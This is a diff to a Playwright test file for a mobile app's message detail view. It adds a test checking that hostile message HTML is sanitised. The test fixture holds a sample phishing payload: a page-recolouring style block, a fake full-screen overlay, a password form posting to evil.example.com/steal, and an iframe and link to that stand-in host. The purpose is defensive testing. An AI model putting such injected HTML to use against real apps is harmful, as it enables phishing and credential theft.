@@ -41,13 +41,57 @@ test('a message opens from the list, shows its rich text without anything that r
   await expect(content.locator('b')).toHaveText('优惠')
   await expect(detail.locator('.van-nav-bar__title')).toHaveText('活动消息')
   await expect(content.locator('script')).toHaveCount(0)
-  await expect(content.getByTestId('bad')).not.toHaveAttribute('href', /javascript:/)
+  await expect(content.locator('a')).not.toHaveAttribute('href', /javascript:/)
   expect(await content.innerHTML()).not.toContain('onerror')
-  await content.getByTestId('bad').tap()
+  await content.locator('a').tap()
   expect(await page.evaluate(() => (window as unknown as { hacked?: number }).hacked)).toBeUndefined()
   expect(read).toBe('5')
   await page.screenshot({ path: '/tmp/messages-detail.png' })
 
   await page.goBack()
   await expect(item).toHaveAttribute('data-read', 'true')
+})
+
+const HOSTILE =
+  '<p data-test="hostile-text">请查看新的充电优惠</p>' +
+  '<style>.van-nav-bar{background:red!important}body{background:red!important}</style>' +
+  '<div style="position:fixed;inset:0;z-index:99999;background:#fff" class="van-overlay" data-test="overlay">假页面</div>' +
+  '<form action="https://evil.example.com/steal" method="post"><input name="pwd" placeholder="密码"><button>登录</button></form>' +
+  '<iframe src="https://evil.example.com/"></iframe>' +
+  '<a href="https://evil.example.com/win" target="_top" data-test="outside">领取优惠</a>'
+
+test('hostile message HTML shows its text, changes nothing outside its box and a link tap leaves the app where it is', async ({ page }) => {
+  await page.route('**/mobile/message/query/page', (route: Route) =>
+    route.fulfill(envelope({ pages: 1, resultSet: [{ id: 6, messageType: 2, title: '优惠', startTime: '2026-07-15 09:00:00', content: HOSTILE }] })),
+  )
+  await page.route('**/mobile/message/read?**', (route: Route) => route.fulfill(envelope(null)))
+  await signIn(page)
+  await page.evaluate(() => (window as unknown as { __kit: Kit }).__kit.navigateTo({ url: '/pages/msg/msg' }))
+  await page.locator('[data-route="/pages/msg/msg"]').getByTestId('msg-item').tap()
+
+  const detail = page.locator('[data-route="/pages/msg/msgDetail"]')
+  const content = detail.getByTestId('msg-detail-content')
+  await expect(content.locator('p').first()).toHaveText('请查看新的充电优惠')
+  await expect(content.locator('style, form, input, button, iframe')).toHaveCount(0)
+  expect(await content.evaluate((box) => [...box.querySelectorAll('*')].filter((el) => el.hasAttribute('style') || el.hasAttribute('class')).length)).toBe(0)
+
+  // the bar keeps its colour and is the top-most thing at its place; the page outside the box is untouched
+  const bar = detail.locator('.van-nav-bar')
+  expect(await bar.evaluate((el) => getComputedStyle(el).backgroundColor)).not.toBe('rgb(255, 0, 0)')
+  expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe('rgb(255, 0, 0)')
+  const box = (await content.boundingBox())!
+  const barBox = (await bar.boundingBox())!
+  expect(await page.evaluate(([x, y]) => document.elementFromPoint(x, y)?.closest('.van-nav-bar') !== null, [barBox.x + 10, barBox.y + barBox.height / 2])).toBe(true)
+  const overlay = content.getByText('假页面')
+  const overlayBox = (await overlay.boundingBox())!
+  expect(overlayBox.y).toBeGreaterThanOrEqual(box.y)
+  expect(overlayBox.y + overlayBox.height).toBeLessThanOrEqual(box.y + box.height + 1)
+  await page.screenshot({ path: '/tmp/messages-hostile.png' })
+
+  const before = page.url()
+  await content.locator('a').tap()
+  await page.waitForTimeout(300)
+  expect(page.url()).toBe(before)
+  await expect(detail).toBeVisible()
+  expect(await page.evaluate(() => (window as unknown as { __runtime: { calls: string[] } }).__runtime.calls.filter((call) => call.startsWith('open')))).toEqual(['openURL:https://evil.example.com/win'])
 })
